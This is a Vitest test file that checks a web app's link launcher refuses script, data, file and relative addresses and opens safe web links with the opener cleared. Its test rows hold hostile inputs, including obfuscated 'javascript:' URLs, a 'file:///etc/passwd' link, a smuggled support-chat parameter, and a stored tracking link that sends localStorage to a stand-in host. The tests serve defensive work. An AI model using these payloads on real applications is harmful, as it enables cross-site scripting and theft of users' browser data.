/*
 * Checks what reaches the browser when a link leaves the app, and what the person sees when it is
 * refused. Every test runs against a mocked window.open and the shared toast atom, so a refusal
 * shows as no call plus a toast, and a success as a call with the parsed address. The last test
 * takes the longer path from a stored order through trackingAddress to launchUrl.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { toastAtom } from '../components/show_snackbar';
import { PurchaseModel } from '../models/purchase';
import { trackingAddress } from '../pages/purchase_details/purchase_details';
import { appStore } from '../providers/store';
import { launchOrFail, launchSupportChat, launchUrl, REFUSED_LINK, webAddress } from './url_launcher';

let open: ReturnType<typeof vi.fn<typeof window.open>>;
/**
 * The fake tab starts with its opener set to the app's window, so finding null later proves that
 * launchUrl cleared it.
 */
let tab: Window;

beforeEach(() => {
  // The store outlives a single test, so a toast left by an earlier one would otherwise be read
  // here.
  appStore.set(toastAtom, null);
  tab = { opener: window } as unknown as Window;
  open = vi.fn<typeof window.open>(() => tab);
  vi.spyOn(window, 'open').mockImplementation(open);
});
afterEach(() => vi.restoreAllMocks());

const toast = () => appStore.get(toastAtom)?.message ?? null;

describe('links leaving the app', () => {
  it.each([
    ['a script', 'javascript:alert(document.cookie)'],
    ['a script in capitals', 'JAVASCRIPT:alert(1)'],
    ['a script after a blank', ' javascript:alert(1)'],
    ['a script split by a tab', 'java\tscript:alert(1)'],
    ['a script split by a line break', 'java\nscript:alert(1)'],
    ['a data page', 'data:text/html,<script>alert(1)</script>'],
    ['a vbscript link', 'vbscript:msgbox(1)'],
    ['a blob', 'blob:https://pexora.example/0b1c-22'],
    ['a file', 'file:///etc/passwd'],
    ['a relative path', '/api/sandbox/courier/tracking/BLX1'],
    ['a bare name', 'tracking/BLX1'],
    ['a host-relative link', '//elsewhere.example/t'],
    ['the support chat given as a link', 'whatsapp://send?phone=+56900000000'],
  ])('refuses %s with a toast, and the browser never sees it', (_case, url) => {
    // The URL parser drops leading blanks and inner tabs and line breaks, so "java\tscript:" still
    // parses as a script address. The relative rows give null another way: without a base the
    // parser throws.
    expect(webAddress(url)).toBeNull();
    expect(launchUrl(url)).toBe(false);
    expect(open).not.toHaveBeenCalled();
    // Read right after the call with no waiting, so this also requires showSnackBar to set the
    // atom synchronously.
    expect(toast()).toBe(REFUSED_LINK);
  });

  it.each([
    ['an https page', 'https://courier.example/t/BLX1?x=1', 'https://courier.example/t/BLX1?x=1'],
    ['an http page', 'http://127.0.0.1:8080/api/sandbox/courier/tracking/BLX1', 'http://127.0.0.1:8080/api/sandbox/courier/tracking/BLX1'],
    ['an address in capitals', 'HTTPS://Courier.Example/t', 'https://courier.example/t'],
  ])('opens %s in a tab that cannot steer the app', (_case, url, opened) => {
    expect(launchUrl(url)).toBe(true);
    expect(open).toHaveBeenCalledWith(opened, '_blank');
    expect(tab.opener).toBeNull();
    expect(toast()).toBeNull();
  });

  it('opens nothing for an empty address, quietly, and fails where a caller needs it opened', () => {
    expect(launchUrl('')).toBe(false);
    expect(toast()).toBeNull();
    open.mockReturnValue(null);
    expect(() => launchOrFail('https://courier.example/t')).toThrow('Could not launch https://courier.example/t');
    expect(() => launchOrFail('javascript:alert(1)')).toThrow('Could not launch javascript:alert(1)');
    // Only the https address got as far as window.open; the empty text and the script stopped
    // before it.
    expect(open).toHaveBeenCalledTimes(1);
  });

  it('opens the support chat of the app’s own number, and only a number', () => {
    expect(launchSupportChat('+56912345678')).toBe(true);
    expect(open).toHaveBeenCalledWith('whatsapp://send?phone=+56912345678', '_blank');
    expect(launchSupportChat()).toBe(true);
    expect(open).toHaveBeenLastCalledWith(expect.stringMatching(/^whatsapp:\/\/send\?phone=\+?\d+$/), '_blank');
    expect(launchSupportChat('1&text=javascript:alert(1)')).toBe(false);
    // Still two calls, from the given number and the default one: "&text=" breaks the digits-only
    // pattern, so the third never opens.
    expect(open).toHaveBeenCalledTimes(2);
    expect(toast()).toBe(REFUSED_LINK);
  });

  it('refuses the tracking page a seller stored as a script on the order, while the courier’s paths open on the backend', () => {
    const order = (link: string) => PurchaseModel.fromMap({ shipmentInfo: { trackingCode: 'BLX1', link_tracking_web: link } });
    // A path such as "/api/..." has no scheme and would be refused by launchUrl, so
    // trackingAddress first resolves it against this base.
    const backend = 'http://127.0.0.1:8080/';
    const attack = order('javascript:fetch("https://x.test/?s="+encodeURIComponent(JSON.stringify(localStorage)))');
    expect(launchUrl(trackingAddress(attack.shipmentInfo?.linkTrackingWeb, backend))).toBe(false);
    expect(open).not.toHaveBeenCalled();
    expect(toast()).toBe(REFUSED_LINK);

    const honest = order('/api/sandbox/courier/tracking/BLX1');
    expect(launchUrl(trackingAddress(honest.shipmentInfo?.linkTrackingWeb, backend))).toBe(true);
    expect(open).toHaveBeenCalledWith('http://127.0.0.1:8080/api/sandbox/courier/tracking/BLX1', '_blank');
  });
});
